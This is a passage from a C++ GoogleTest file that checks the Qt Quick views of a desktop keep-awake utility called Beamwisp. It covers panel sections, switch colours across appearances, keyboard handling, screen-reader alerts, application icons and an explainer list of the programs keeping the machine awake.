    QQuickItem* view = make("ChangeDurationSection.qml", {{"model", QVariant::fromValue(&durations)}});
    ASSERT_NE(view, nullptr);
    auto* header = view->findChild<QQuickItem*>(QStringLiteral("header"));
    auto* durationsLoader = view->findChild<QQuickItem*>(QStringLiteral("durations"));
    ASSERT_TRUE(header && durationsLoader);
    EXPECT_FALSE(durationsLoader->property("active").toBool());
    QMetaObject::invokeMethod(header, "toggleRequested");
    EXPECT_TRUE(durationsLoader->property("active").toBool());
    // Opened through the model, so that there is an editor to close when the header folds the
    // section.
    durations.setEditorOpen(QStringLiteral("custom"), true);
    QMetaObject::invokeMethod(header, "toggleRequested");
    EXPECT_FALSE(durationsLoader->property("active").toBool());
    // Which editor is open is kept in the model's panel focus, so an empty focus means that none
    // would reappear when the section is opened again.
    EXPECT_FALSE(keepAwake.model->panelFocus());
}

// The header's band is dark in both appearances, so its switch keeps the light off track and
// contrast border it has on a dark background; a switch on the light panel does not.
TEST_F(ViewsLoadTest, TheHeadersSwitchIsDrawnForItsDarkBandInBothAppearances) {
    for (const bool dark : {false, true}) {
        for (const bool contrast : {false, true}) {
            SCOPED_TRACE(std::string(dark ? "dark" : "light") + (contrast ? ", increased contrast" : ""));
            desktop.setDesktop({.dark = dark, .increasedContrast = contrast});
            // Both rows are made anew for each appearance and compared side by side: one switch on
            // the band, one on the panel.
            QQuickItem* band = make("PanelHeader.qml", {{"model", QVariant::fromValue(&header)}});
            QQuickItem* row = make("DisplayRow.qml", {{"model", QVariant::fromValue(&display)}});
            ASSERT_TRUE(band && row);
            auto* onBand = band->findChild<QQuickItem*>(QStringLiteral("switch"));
            auto* onPanel = row->findChild<QQuickItem*>(QStringLiteral("switch"));
            ASSERT_TRUE(onBand && onPanel);
            EXPECT_EQ(onBand->property("offTrack").value<QColor>(), QColor::fromRgbF(1, 1, 1, 0.18f));
            // On the panel the off track follows the scheme: white in the dark, black in the
            // light.
            EXPECT_EQ(onPanel->property("offTrack").value<QColor>(),
                      dark ? QColor::fromRgbF(1, 1, 1, 0.18f) : QColor::fromRgbF(0, 0, 0, 0.14f));
            auto* track = onBand->property("indicator").value<QQuickItem*>();
            ASSERT_NE(track, nullptr);
            // The edge measured below belongs to a switch that is off.
            ASSERT_FALSE(onBand->property("checked").toBool());
            const QObject* border = track->property("border").value<QObject*>();
            ASSERT_NE(border, nullptr);
            // The off track's edge stands off the band: white, at half strength unless the
            // contrast is increased.
            EXPECT_EQ(border->property("width").toInt(), 1);
            const QColor edge = border->property("color").value<QColor>();
            EXPECT_GT(edge.lightnessF(), 0.8);
            // The tolerance covers the rounding of a half when a colour is stored in whole steps.
            EXPECT_NEAR(edge.alphaF(), contrast ? 1.0 : 0.5, 0.001);
        }
    }
}

TEST_F(ViewsLoadTest, TheDisplaySwitchWritesTheSetting) {
    QQuickItem* row = make("DisplayRow.qml", {{"model", QVariant::fromValue(&display)}});
    ASSERT_NE(row, nullptr);
    auto* toggle = row->findChild<QQuickItem*>(QStringLiteral("switch"));
    ASSERT_NE(toggle, nullptr);
    EXPECT_TRUE(toggle->property("checked").toBool());
    QMetaObject::invokeMethod(toggle, "toggle");
    // Sent by hand, since toggle() alone does not report a change by the user and the setting
    // would stay as it was.
    QMetaObject::invokeMethod(toggle, "toggled");
    keepAwake.settle();
    EXPECT_FALSE(keepAwake.model->settings().keepDisplayOn);
    // The switch agrees with the setting after the model has settled, so the two have not drifted
    // apart.
    EXPECT_FALSE(toggle->property("checked").toBool());
}

TEST_F(ViewsLoadTest, ThePanelShowsTheGridOrTheSessionAndTakesItsKeys) {
    QQuickItem* panel = make("PanelView.qml", panelModels());
    ASSERT_NE(panel, nullptr);
    // Each block is made only while it shows.
    const auto shown = [panel](const char* name) {
        auto* item = panel->findChild<QQuickItem*>(QString::fromLatin1(name));
        return item != nullptr && item->isVisible();
    };
    // Stricter than not shown: a block that is not needed must not exist at all.
    const auto made = [panel](const char* name) {
        return panel->findChild<QQuickItem*>(QString::fromLatin1(name)) != nullptr;
    };
    keepAwake.settle();
    EXPECT_TRUE(shown("durations"));
    EXPECT_FALSE(made("session"));
    for (const char* notice : {"refused", "automaticPaused", "paused", "override"})
        EXPECT_FALSE(made(notice)) << notice;

    // "2" picks the second chip; Escape closes.
    views.window->requestActivate();
    // The panel itself has to hold the focus, because its keys are handled there and not in a
    // field.
    panel->forceActiveFocus();
    QTest::keyClick(views.window.get(), Qt::Key_2);
    keepAwake.settle();
    ASSERT_TRUE(keepAwake.model->manualHolder());
    EXPECT_EQ(keepAwake.model->manualHolder()->duration, AwakeDuration::minutes(30));
    // The session takes the place of the grid.
    EXPECT_FALSE(shown("durations"));
    EXPECT_TRUE(shown("session"));
    QTest::keyClick(views.window.get(), Qt::Key_Escape);
    // The panel does not close itself; Escape calls the callback given to its model, which counts.
    EXPECT_EQ(panelCloses, 1);
}

// Opening "Change Duration…" or More makes the panel taller by what they show.
TEST_F(ViewsLoadTest, ThePanelGrowsWithTheSectionsItOpens) {
    keepAwake.model->start(AwakeDuration::minutes(30));
    keepAwake.settle();
    QQuickItem* panel = make("PanelView.qml", panelModels());
    ASSERT_NE(panel, nullptr);
    // Laid out as for a frame: a grab polishes the window's items first.
    const auto height = [&] {
        views.window->grabWindow();
        return panel->implicitHeight();
    };
    const double closed = height();
    durations.setChangeDurationOpen(true);
    // The height may reach its end over several frames, so it is measured until it has grown by
    // more than 40.
    EXPECT_TRUE(test::eventually([&] { return height() > closed + 40; })) << panel->implicitHeight();
    // Measured with the first section open, so the next step counts only what More adds.
    const double changing = height();
    panelContent.setMoreOpen(true);
    EXPECT_TRUE(test::eventually([&] { return height() > changing + 30; })) << panel->implicitHeight();
}

// The header, the held-by list once a rule holds besides the session, and the More section,
// which opens on its header and shows "End When Screen Locks".
TEST_F(ViewsLoadTest, ThePanelPlacesItsHeaderHeldByListAndMoreSection) {
    QQuickItem* panel = make("PanelView.qml", panelModels());
    ASSERT_NE(panel, nullptr);
    auto* title = panel->findChild<QQuickItem*>(QStringLiteral("title"));
    ASSERT_NE(title, nullptr);
    EXPECT_EQ(title->property("text").toString(), header.title());
    // Without a holder the list is not made.
    EXPECT_EQ(panel->findChild<QQuickItem*>(QStringLiteral("holderList")), nullptr);

    keepAwake.model->start(AwakeDuration::minutes(30));
    // Puts a rule's holder straight into the controller, without a rule that would have to come
    // true. The refresh below makes the model take notice of it.
    keepAwake.model->controller().setHolder(
        Holder{"rule:wifi", HolderKind::rule, "office wi-fi", keepAwake.clock.now(), std::nullopt, false, std::nullopt},
        keepAwake.clock.now());
    keepAwake.model->refresh();
    keepAwake.settle();
    auto* list = panel->findChild<QQuickItem*>(QStringLiteral("holderList"));
    ASSERT_NE(list, nullptr);
    EXPECT_TRUE(list->isVisible());
    // One for the session and one for the rule.
    EXPECT_EQ(itemsNamed(list, QStringLiteral("remove")).size(), 2);
    auto* stop = panel->findChild<QQuickItem*>(QStringLiteral("stopEverything"));
    ASSERT_NE(stop, nullptr);
    EXPECT_TRUE(stop->isVisible());

    auto* moreSection = panel->findChild<QQuickItem*>(QStringLiteral("moreSection"));
    ASSERT_NE(moreSection, nullptr);
    // The section's content is made only once it is opened.
    EXPECT_EQ(panel->findChild<QQuickItem*>(QStringLiteral("endOnLock")), nullptr);
    auto* moreHeader = moreSection->findChild<QQuickItem*>(QStringLiteral("header"));
    ASSERT_NE(moreHeader, nullptr);
    EXPECT_EQ(moreHeader->property("title").toString(), "Lock & Other Apps");
    QMetaObject::invokeMethod(moreHeader, "clicked");
    // The open state is in the panel's model, so the view asks for the change and follows it.
    EXPECT_TRUE(panelContent.moreOpen());
    EXPECT_NE(panel->findChild<QQuickItem*>(QStringLiteral("endOnLock")), nullptr);
}

TEST_F(ViewsLoadTest, TheUpdateRowShowsOnlyWithAWaitingVersionAndClosesThePanelFirst) {
    QQuickItem* none = make("PanelUpdateRow.qml", {{"model", QVariant::fromValue(&noUpdate)}});
    ASSERT_NE(none, nullptr);
    EXPECT_FALSE(none->isVisible());
    updating.findOnSchedule(QStringLiteral("2.1"));
    QQuickItem* row = make("PanelUpdateRow.qml", {{"model", QVariant::fromValue(&waitingUpdate)}});
    ASSERT_NE(row, nullptr);
    EXPECT_TRUE(row->isVisible());
    auto* button = row->findChild<QQuickItem*>(QStringLiteral("update"));
    ASSERT_NE(button, nullptr);
    // Finding the version has already counted as work of the updater, so the number is taken here
    // and compared, not assumed to be 0.
    const int checksBefore = updating.framework->checks;
    QMetaObject::invokeMethod(button, "clicked");
    // One close, noted with the number from before the click, so it came ahead of the new check.
    EXPECT_EQ(checksWhenClosed, std::vector<int>{checksBefore});
    EXPECT_GT(updating.framework->checks, checksBefore);
}

TEST_F(ViewsLoadTest, TheRecordButtonReadsByState) {
    QQuickItem* row = make("HotKeyRecorder.qml", {{"model", QVariant::fromValue(&toggleRecorder)}});
    ASSERT_NE(row, nullptr);
    auto* record = row->findChild<QQuickItem*>(QStringLiteral("record"));
    ASSERT_NE(record, nullptr);
    EXPECT_EQ(record->property("text").toString(), "Record Shortcut");
    toggleRecorder.startRecording();
    // The button's text follows the recorder's state, with no need to look the button up again.
    EXPECT_EQ(record->property("text").toString(), "Press Keys…");
    toggleRecorder.stopRecording();
    // Takes the suggested keys and stores them, so the button now names them.
    toggleRecorder.useSuggestion();
    EXPECT_EQ(record->property("text").toString(), "Ctrl+Alt+Super+A");
    // Unavailable here: the bound shortcut failed, and the row says why.
    hotKeys.apply(HotKeyMap::fromStoredString(defaults->string(BeamwispDefaults::hotKeys)));
    // Applying the stored keys tries to grab them, which cannot work here. The recorder learns of
    // it through the shared hot key centre.
    EXPECT_EQ(toggleRecorder.warning(), "Global shortcuts aren't available in this desktop session.");
}

TEST_F(ViewsLoadTest, HolderIconShowsTheApplicationIconOnceTheCacheHasIt) {
    AppIconCache known(oneApplication("firefox-esr"));
    AppIconCache::setShared(&known);
    QQuickItem* icon = make("HolderIcon.qml", {{"symbol", "macwindow"}, {"appID", "firefox-esr"}});
    ASSERT_NE(icon, nullptr);
    auto* symbol = icon->findChild<QQuickItem*>(QStringLiteral("kindSymbol"));
    auto* drawn = icon->findChild<QQuickItem*>(QStringLiteral("appIcon"));
    ASSERT_NE(symbol, nullptr);
    ASSERT_NE(drawn, nullptr);
    // Runs both sides by turns: drain() finishes the cache's work and processEvents() brings the
    // results to the view. It stops as soon as the state is reached, and after 200 turns at the
    // latest, so a failure ends in the checks and not in a hang.
    const auto settle = [&](bool hasImage) {
        for (int turn = 0; turn < 200 && drawn->property("hasImage").toBool() != hasImage; ++turn) {
            known.drain();
            QCoreApplication::processEvents();
        }
    };
    settle(true);
    EXPECT_EQ(drawn->property("bundleID").toString(), "firefox-esr");
    EXPECT_TRUE(drawn->property("hasImage").toBool());
    // The icon takes the symbol's place, so only one of the two shows.
    EXPECT_FALSE(symbol->isVisible());

    // An application without an icon, and a holder that is no application: the kind symbol.
    icon->setProperty("appID", "org.example.NotInstalled");
    // Waits for the first application's icon to go, since the view may keep it until the cache has
    // answered for the new id.
    settle(false);
    EXPECT_FALSE(drawn->property("hasImage").toBool());
    EXPECT_TRUE(symbol->isVisible());
    icon->setProperty("appID", "");
    EXPECT_FALSE(drawn->isVisible());
    EXPECT_TRUE(symbol->isVisible());
}

// Screen readers hear each display: an alert from the window's content, named with the title and
// the detail.
std::vector<std::pair<QAccessible::Event, QString>> alerts;
// A plain function cannot capture anything, so it writes to the vector above. Events of other
// kinds are left out, and an object without an accessible interface is noted with an empty name.
void recordAlert(QAccessibleEvent* event) {
    if (event->type() != QAccessible::Alert) return;
    QAccessibleInterface* element = QAccessible::queryAccessibleInterface(event->object());
    alerts.emplace_back(event->type(), element ? element->text(QAccessible::Name) : QString());
}

TEST_F(ViewsLoadTest, TheHeadsUpWindowAnnouncesAndNeverTakesInput) {
    // The vector outlives a test, so an earlier run in the same process could have left entries in
    // it.
    alerts.clear();
    // Qt hands events to update handlers only while a screen reader listens, which the offscreen
    // platform never has: the handler takes the events directly.
    HUDWindow hud([this]() -> QQmlEngine& { return views.engine; }, store.environment(), loop, recordAlert);
    hud.show({"eye", "Keeping Awake", "While make runs"}, std::nullopt);
    hud.show({"", "Awake", ""}, std::nullopt);
    ASSERT_EQ(alerts.size(), 2u);
    EXPECT_EQ(alerts[0].second, "Keeping Awake, While make runs");
    // Without a detail the name is the title alone, with no comma after it.
    EXPECT_EQ(alerts[1].second, "Awake");

    QQuickWindow* window = hud.window();
    // Clicks pass through the window and it never takes the focus, so whatever the user is typing
    // into keeps the keys.
    ASSERT_NE(window, nullptr);
    EXPECT_TRUE(window->flags().testFlag(Qt::WindowTransparentForInput));
    EXPECT_TRUE(window->flags().testFlag(Qt::WindowDoesNotAcceptFocus));
    EXPECT_TRUE(window->flags().testFlag(Qt::WindowStaysOnTopHint));
    // The window is the card and its margins; without a symbol the wisp stands in its place.
    auto* wisp = hud.root()->findChild<QQuickItem*>(QStringLiteral("wisp"));
    ASSERT_NE(wisp, nullptr);
    EXPECT_TRUE(wisp->isVisible());
    // The window fits the card whatever its text, right after the show; the card is drawn dark in
    // a light desktop.
    hud.show({"computermouse", "Right-Click for Durations", "Middle-click opens the panel."}, std::nullopt);
    for (const char* name : {"title", "detail"}) {
        SCOPED_TRACE(name);
        auto* text = hud.root()->findChild<QQuickItem*>(QString::fromLatin1(name));
        ASSERT_NE(text, nullptr);
        // Uses the width the text asks for and not the one it was given, so a title cut short
        // would still fail here.
        const QRectF drawn = text->mapRectToItem(hud.root(), QRectF(0, 0, text->implicitWidth(), text->height()));
        // To the right of the text there must be room for another 16 and 32 up to the window's
        // edge.
        EXPECT_LE(drawn.right() + 16 + 32, window->width());
        auto* scope = qobject_cast<vorlanex::ThemeScope*>(qmlAttachedPropertiesObject<vorlanex::ThemeScope>(text));
        ASSERT_NE(scope, nullptr);
        EXPECT_TRUE(scope->dark());
    }
    EXPECT_FALSE(store.environment().dark());

    // Dark, but with the program's contrast and transparency: the glass takes the contrast edge
    // and, with transparency reduced, an opaque fill.
    auto* fill = hud.root()->findChild<QQuickItem*>(QStringLiteral("fill"));
    auto* edge = hud.root()->findChild<QQuickItem*>(QStringLiteral("edge"));
    ASSERT_TRUE(fill && edge);
    // With normal transparency the glass is see-through; this is the state the checks after the
    // change are compared with.
    EXPECT_LT(fill->property("fillColor").value<QColor>().alphaF(), 1);
    const double standardEdge = edge->property("strokeWidth").toDouble();
    // Only contrast and transparency change. The desktop stays light, so the dark scope below is
    // still the window's own.
    desktop.setDesktop({.increasedContrast = true, .reduceTransparency = true});
    auto* scope = qobject_cast<vorlanex::ThemeScope*>(qmlAttachedPropertiesObject<vorlanex::ThemeScope>(fill));
    ASSERT_NE(scope, nullptr);
    EXPECT_TRUE(scope->dark());
    EXPECT_TRUE(scope->increasedContrast());
    EXPECT_TRUE(scope->reduceTransparency());
    EXPECT_EQ(fill->property("fillColor").value<QColor>().alphaF(), 1);
    EXPECT_GT(edge->property("strokeWidth").toDouble(), standardEdge);
    // Back to a plain desktop, so the fades below are tested without the two settings.
    desktop.setDesktop({});

    // A fade-out that a show interrupts never reports; one that ends does.
    int faded = 0;
    // The show on the next line interrupts this fade, and its callback has to be dropped with it.
    hud.fadeOut([&faded] { ++faded; });
    hud.show({"", "Awake", ""}, std::nullopt);
    // Moves the opacity to 1 and then to 0 by hand. That is the end a fade would reach, so the
    // test need not wait for the animation.
    hud.root()->setOpacity(1);
    hud.root()->setOpacity(0);
    EXPECT_EQ(faded, 0);
    hud.fadeOut([&faded] { ++faded; });
    hud.root()->setOpacity(1);
    hud.root()->setOpacity(0);
    // Only the second callback has run; the first did not come back with it.
    EXPECT_EQ(faded, 1);
}

TEST_F(ViewsLoadTest, TheExplainerSectionShowsFiveRowsTheRestAndTheTraps) {
    std::vector<test::ListedAwakeSources::Owner> owners;
    // The owners get the numbers 100 to 106, two more than the section shows.
    for (int i = 0; i < 7; ++i) owners.push_back({100 + i, "tool" + std::to_string(i), std::nullopt});
    // Only this one can be shown in the file manager.
    owners[0].location = "/usr/bin/tool0";
    sources->set(owners, true);
    explainer.setIsLaptop(true);
    explainer.refresh();
    // The refresh reads the owners on the worker queue and reports on the main one. Both have to
    // finish before the section has rows.
    ASSERT_TRUE(test::settleTogether(queue, mainQueue));

    QQuickItem* view = make("ExplainerSection.qml", {{"model", QVariant::fromValue(&section)}});
    ASSERT_NE(view, nullptr);
    const auto rows = itemsNamed(view, QStringLiteral("explainerRow"));
    EXPECT_EQ(rows.size(), 5);
    auto* more = itemsNamed(view, QStringLiteral("more")).value(0);
    ASSERT_NE(more, nullptr);
    EXPECT_TRUE(more->isVisible());
    EXPECT_EQ(more->property("text").toString(), "And 2 more");

    // Only the owner with a location has the button; pressing it shows that location.
    std::vector<QQuickItem*> buttons;
    // The button exists in more rows than show it, so the hidden ones are left out by hand.
    for (auto* button : itemsNamed(view, QStringLiteral("reveal")))
        if (button->isVisible()) buttons.push_back(button);
    ASSERT_EQ(buttons.size(), 1u);
    QMetaObject::invokeMethod(buttons[0], "clicked");
    EXPECT_EQ(files.shown, std::vector<std::filesystem::path>{"/usr/bin/tool0"});
}

TEST_F(ViewsLoadTest, ACachedAppIconShowsItsPlaceholderUntilAnIconIsThere) {
    AppIconCache known(oneApplication("org.example.Known"));
    AppIconCache::setShared(&known);
    std::promise<void> resolved;
    known.icon("org.example.Known", [&](std::optional<QImage>) { resolved.set_value(); });
    // Waits until the cache has the icon, so that the view made below can have it from the start
    // and not a few turns later.
    resolved.get_future().wait();

    QQmlComponent component(&views.engine);
    // The placeholder is the user's own item inside CachedAppIcon and hides by the icon's
    // `hasImage`, so the pair is written out here as a view would use it.
    component.setData(R"(
        import QtQuick
        import Vorlanex
        import Beamwisp
        CachedAppIcon {
            size: 16
            VorlanexSymbol { objectName: "placeholder"; anchors.centerIn: parent; name: "macwindow"; visible: !parent.hasImage }
        }
    )",
                      QUrl());
    QQuickItem* icon = views.make(component, {{"bundleID", "org.example.Known"}});
    ASSERT_NE(icon, nullptr);
    auto* placeholder = itemsNamed(icon, QStringLiteral("placeholder")).value(0);
    ASSERT_NE(placeholder, nullptr);
    EXPECT_TRUE(icon->property("hasImage").toBool());  // in the first frame
    EXPECT_FALSE(placeholder->isVisible());
    // The size it asks for comes from `size`, not from the 48 by 48 image.
    EXPECT_EQ(icon->implicitWidth(), 16);

    icon->setProperty("bundleID", "org.example.NotInstalled");
    // Gives the cache up to 200 turns to answer for the unknown application; the checks below
    // decide whether it did.
    for (int turn = 0; turn < 200 && icon->property("hasImage").toBool(); ++turn) {
        known.drain();
        QCoreApplication::processEvents();
    }
    EXPECT_FALSE(icon->property("hasImage").toBool());
    EXPECT_TRUE(placeholder->isVisible());
}

}  // namespace
}  // namespace beamwisp
